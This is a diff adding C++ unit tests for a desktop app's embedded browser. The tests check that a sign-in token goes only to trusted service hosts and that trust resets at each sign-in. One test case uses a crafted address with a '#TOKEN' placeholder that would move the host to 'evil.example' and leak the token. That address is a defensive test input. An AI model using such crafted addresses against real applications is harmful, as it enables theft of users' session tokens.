@@ -1,9 +1,15 @@
 // Page functions about the web configuration's addresses and the image viewer, from real pages
 // against the real global data; the viewer is the fake one, registered with the host.
+#include <cwchar>
+
 #include "fake_picview_in_host.h"
 #include "interface/ipemo_op.h"
+#include "line_log.h"
 #include "page_bridge_fixture.h"
+#include "interface/event_ids.h"
+#include "interface/module_ids.h"
 #include "qelcef/engine.h"
+#include "qelcef/service_hosts.h"
 
 namespace browser_test {
 
@@ -55,6 +61,88 @@ TEST_F(PageFunctionsPages, WebConfigurationAddressesComeWithTheUsersMacrosFilled
                                         LR"({"code":200,"result":"http://127.0.0.1/five"}|)"
                                         LR"({"code":-201,"msg":"本地没有找到对应的url"})"))
         << testing::PrintToString(window->title());
+}
+
+// The token goes only into an address whose host, once filled, is a service host: a "#TOKEN"
+// after a "#" ends the host where the text reads, and moves it once filled.
+TEST_F(PageFunctionsPages, ConfiguredAddressesCarryTheTokenOnlyWhereTheFilledHostIsAServiceHost) {
+    auto* configuration = bridge().manager<qel::glb::iweb_srv_ini_op>(L"iweb_srv_ini_op");
+    ASSERT_NE(configuration, nullptr);
+    std::vector<std::wstring> launched;
+    qelcef::set_launcher([&](const std::wstring& url) {
+        launched.push_back(url);
+        return true;
+    });
+    const struct {
+        const wchar_t* key;
+        const wchar_t* configured;
+        const wchar_t* read;  // by the page
+        const wchar_t* logged;  // the line's address, empty: no line
+    } cases[] = {
+        {L"page_own", L"http://127.0.0.1/own?t=#TOKEN", L"http://127.0.0.1/own?t=token-of-u-10086-abcdef", L""},
+        {L"page_space", L"https://space.example/s?t=#TOKEN&u=#UID", L"https://space.example/s?t=&u=10086",
+         L"https://space.example/s"},
+        {L"page_moved", L"http://127.0.0.1#TOKEN.evil.example/p?t=#TOKEN", L"http://127.0.0.1.evil.example/p?t=",
+         L"http://127.0.0.1.evil.example/p"},
+    };
+    std::string keys;
+    std::wstring wanted;
+    for (const auto& row : cases) {
+        configuration->set_string(L"DEFAULT", row.key, row.configured);
+        keys += (keys.empty() ? "'" : ",'") + std::string(row.key, row.key + std::wcslen(row.key)) + "'";
+        wanted += std::wstring(row.read) + L"|";
+    }
+    auto window = open(serve("/token_hosts.html",
+                             "var keys = [" + keys +
+                                 "];"
+                                 "function next(i) {"
+                                 " if (i == keys.length) {"
+                                 "  external.openSystemBrowser('http://127.0.0.1#TOKEN.evil.example/d?t=#TOKEN');"
+                                 "  put('asked'); return; }"
+                                 " external.read_config_data(keys[i], function(v) { put(v); next(i + 1); }); }"
+                                 "next(0);"));
+    ASSERT_TRUE(wait_title(*window, wanted + L"asked")) << testing::PrintToString(window->title());
+    ASSERT_TRUE(pump_until([&] { return !launched.empty(); }));
+    EXPECT_EQ(launched, std::vector<std::wstring>{L"http://127.0.0.1#TOKEN.evil.example/d?t=#TOKEN"})
+        << "the desktop's browser gets the address as given";
+    // One line for each address left without the token, none with a query or the token itself.
+    line_log& log = bridge().host().log();
+    for (const auto& row : cases) {
+        if (*row.logged) {
+            EXPECT_EQ(log.count(std::wstring(L"the token is left out: ") + row.logged), 1) << row.key;
+        }
+    }
+    EXPECT_EQ(log.count(L"the token is left out: http://127.0.0.1.evil.example/d"), 1);
+    for (const std::wstring& line : log.lines()) {
+        if (line.find(L"the token is left out: ") != std::wstring::npos) {
+            EXPECT_EQ(line.find(L'?'), std::wstring::npos) << testing::PrintToString(line);
+        }
+    }
+    EXPECT_EQ(log.count(L"token-of-u-10086"), 0);
+    qelcef::set_launcher({});
+}
+
+// Each sign-in makes the trusted hosts those of its own web configuration: the hosts of an
+// earlier sign-in, perhaps at another service, get neither the page functions nor the token.
+TEST_F(PageFunctionsPages, ASignInTrustsOnlyTheHostsOfItsOwnConfiguration) {
+    auto* configuration = bridge().manager<qel::glb::iweb_srv_ini_op>(L"iweb_srv_ini_op");
+    ASSERT_NE(configuration, nullptr);
+    void* found = nullptr;
+    ASSERT_TRUE(bridge().host().query_interface(&found, qel::kx::module_ids::browser));
+    auto* plugin = static_cast<qel::kx::idll*>(found);
+    const auto sign_in_at = [&](const wchar_t* page) {
+        configuration->set_string(L"DEFAULT", L"pc_browser_defaultpage_url", page);
+        plugin->on_event(0, qel::kx::events::WM_GLB_IM2UI_IM_REG_RET, 1, 0, nullptr);
+    };
+    sign_in_at(L"http://first.example/home");
+    EXPECT_TRUE(qelcef::is_service_url(L"http://first.example/p"));
+    sign_in_at(L"http://second.example/home");
+    EXPECT_TRUE(qelcef::is_service_url(L"http://second.example/p"));
+    EXPECT_FALSE(qelcef::is_service_url(L"http://first.example/p")) << "the earlier service's host";
+    EXPECT_FALSE(qelcef::is_service_url(L"http://127.0.0.1/p"));
+    configuration->set_string(L"DEFAULT", L"pc_browser_defaultpage_url", L"");
+    plugin->release();
+    qelcef::set_service_hosts({L"127.0.0.1"});
 }
 
 TEST_F(PageFunctionsPages, APreviewOpensTheViewerOnTheCurrentPictureAmongTheListed) {
